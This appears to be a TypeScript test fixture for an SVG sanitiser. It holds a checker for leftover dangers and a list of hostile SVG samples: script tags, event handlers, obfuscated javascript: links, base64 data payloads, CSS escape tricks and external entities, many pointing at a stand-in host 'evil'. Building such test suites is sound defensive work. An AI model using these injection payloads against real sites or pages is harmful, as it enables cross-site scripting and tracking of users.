// Hostile SVG texts: each tries to run script or reach outside the drawing, and each holds one
// harmless rect with the id "keep" that must survive.

export const OPEN = '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">';
export const KEEP = '<rect id="keep" width="1" height="1"/>';
export const wrap = (inner: string) => `${OPEN}${KEEP}${inner}</svg>`;

/** What a CSS reader makes of the text: escapes decoded, again and again, as long as any is left. */
function decodeEscapes(text: string): string {
  let decoded = text;
  for (let previous = ''; previous !== decoded; ) {
    previous = decoded;
    decoded = decoded
      .replace(/\\([0-9a-f]{1,6})[ \t\n\r\f]?/gi, (_all, hex: string) =>
        String.fromCodePoint(Math.min(Number.parseInt(hex, 16), 0x10ffff) || 0xfffd),
      )
      .replace(/\\([^\n\r\f0-9a-f])/gi, '$1');
  }
  return decoded;
}

/** Everything in sanitised text that could run script or reach outside the drawing. */
export function dangers(text: string): string[] {
  const found: string[] = [];
  if (/alert|evil|script|@import|foreignobject/i.test(decodeEscapes(text))) found.push(`text: ${text}`);
  const document = new DOMParser().parseFromString(
    text.replace(/<!--rotationCenter:[^>]*-->$/, ''),
    'image/svg+xml',
  );
  if (document.getElementsByTagName('parsererror').length) found.push('does not parse');
  for (const element of Array.from(document.getElementsByTagName('*'))) {
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      const value = decodeEscapes(attribute.value).replace(/\s/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`handler ${name}`);
      if (
        name.endsWith('href') &&
        !value.startsWith('#') &&
        !(element.localName === 'image' && value.startsWith('data:image/png'))
      )
        found.push(`reference ${value}`);
      if (/url\((?!#)/.test(value)) found.push(`css ${value}`);
    }
    if (element.localName === 'style' && /url\((?!#)/i.test(decodeEscapes(element.textContent ?? '')))
      found.push('style url');
  }
  return found;
}

export const HOSTILE_SVG: [string, string][] = [
  ['a script element', wrap('<script>alert(1)</script>')],
  ['a script in CDATA', wrap('<script><![CDATA[alert(1)]]></script>')],
  ['an outside script', wrap('<script xlink:href="http://evil/x.js"/>')],
  ['a mixed-case script', `${OPEN}${KEEP}<SCRIPT>alert(1)</SCRIPT><ScRiPt>alert(2)</ScRiPt></svg>`],
  ['a handler on the root', `<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)">${KEEP}</svg>`],
  ['handlers on shapes', wrap(`<circle r="1" onclick="alert(1)" onmouseover='alert(2)' OnLoAd="alert(3)"/>`)],
  ['a javascript link', wrap('<a href="javascript:alert(1)"><text>x</text></a>')],
  ['a javascript xlink', wrap('<a xlink:href="javascript:alert(1)"><text>x</text></a>')],
  ['a tab inside the scheme', wrap('<a href="java\tscript:alert(1)"><text>x</text></a>')],
  ['an encoded tab inside the scheme', wrap('<a xlink:href="java&#x09;script:alert(1)"><text>x</text></a>')],
  ['a newline inside the scheme', wrap('<a href="java&#10;script:alert(1)"><text>x</text></a>')],
  ['leading blanks and mixed case', wrap('<a href="  JaVaScRiPt:alert(1)"><text>x</text></a>')],
  ['an encoded scheme letter', wrap('<a href="&#106;avascript:alert(1)"><text>x</text></a>')],
  ['a vbscript link', wrap('<a href="vbscript:msgbox(1)"><text>x</text></a>')],
  [
    'a data link to a page',
    wrap('<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="><text>x</text></a>'),
  ],
  [
    'a data SVG in use',
    wrap('<use href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+PC9zdmc+#x"/>'),
  ],
  ['a data SVG in image', wrap('<image xlink:href="data:image/svg+xml,&lt;svg onload=alert(1)&gt;"/>')],
  ['an outside image', wrap('<image xlink:href="http://evil/tracker.png" width="1" height="1"/>')],
  ['an outside use', wrap('<use xlink:href="http://evil/sprite.svg#icon"/>')],
  ['an outside filter image', wrap('<filter id="f"><feImage href="//evil/f.png"/></filter>')],
  [
    'a foreign object',
    wrap(
      '<foreignObject><iframe src="javascript:alert(1)"></iframe><img src="x" onerror="alert(1)"/></foreignObject>',
    ),
  ],
  ['mixed-case foreign object', wrap('<FOREIGNOBJECT><div>evil</div></FOREIGNOBJECT>')],
  [
    'embedded frames',
    wrap('<iframe src="http://evil"/><embed src="http://evil"/><object data="http://evil"/>'),
  ],
  ['a css url in a style attribute', wrap('<rect style="fill: url(http://evil/a.png); stroke: red"/>')],
  [
    'a css url in a paint attribute',
    wrap('<rect fill="url(&quot;http://evil/p.svg#g&quot;)" filter="url(//evil/f)"/>'),
  ],
  [
    'imports and urls in a style element',
    wrap(
      '<style>@import url("http://evil/a.css"); @import \'http://evil/b.css\'; rect { fill: url(//evil/x) }</style>',
    ),
  ],
  [
    'css escapes',
    wrap('<style>@\\69mport "http://evil/c.css"; rect { fill: u\\72l(http://evil/d) }</style>'),
  ],
  [
    'css comments inside a keyword',
    wrap('<style>@im/**/port "http://evil/e.css"; rect { fill: u/**/rl(http://evil/f) }</style>'),
  ],
  [
    'an escaped url in paint attributes',
    wrap('<rect fill="\\75rl(http://evil/p)" stroke="u\\72l(//evil/s)"/>'),
  ],
  ['an escaped backslash in a style element', wrap('<style>rect { fill: \\\\75rl(http://evil/q) }</style>')],
  ['an escaped backslash in a style attribute', wrap('<rect style="fill: \\\\75rl(http://evil/r)"/>')],
  ['an escaped escape in an import', wrap('<style>@\\5c 69mport "http://evil/i.css";</style>')],
  [
    'an entity spelling an escaped url',
    `<!DOCTYPE svg [<!ENTITY u "\\75rl(http://evil/t)">]>${wrap('<rect fill="&u;"/><style>rect { stroke: &u; }</style>')}`,
  ],
  ['an image-set', wrap('<style>rect { fill: image-set("http://evil/g.png" 1x) }</style>')],
  ['an unterminated url', wrap('<style>rect { fill: url(http://evil/h</style>')],
  [
    'an entity holding a script',
    `<!DOCTYPE svg [<!ENTITY s "&#60;script&#62;alert(1)&#60;/script&#62;">]>${wrap('&s;')}`,
  ],
  [
    'an entity holding a scheme',
    `<!DOCTYPE svg [<!ENTITY j "javascript:alert(1)">]>${wrap('<a href="&j;"><text>x</text></a>')}`,
  ],
  ['an outside entity', `<!DOCTYPE svg [<!ENTITY e SYSTEM "http://evil/e.xml">]>${wrap('<text>&e;</text>')}`],
  ['an animated href', wrap('<a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a>')],
  [
    'a set of xlink:href',
    wrap('<a><set attributeName="xlink:href" to="javascript:alert(1)"/><text>x</text></a>'),
  ],
  [
    'an animated outside paint',
    wrap('<rect><animate attributeName="fill" values="url(http://evil/x)"/></rect>'),
  ],
  ['a style sheet instruction', `<?xml-stylesheet href="http://evil/s.css"?>${wrap('')}`],
  ['markup breaking out of style', wrap('<style><img src="x" onerror="alert(1)"></style>')],
  ['markup breaking out of title', wrap('<title><img src="x" onerror="alert(1)"></title>')],
  ['a closing-tag confusion', `${OPEN}${KEEP}</p><style><a id="</style><img src=1 onerror=alert(1)>"></svg>`],
  ['an outside base', wrap('<g xml:base="http://evil/"><use href="#keep"/></g>')],
  ['an event handler element', wrap('<handler type="application/ecmascript">alert(1)</handler>')],
];
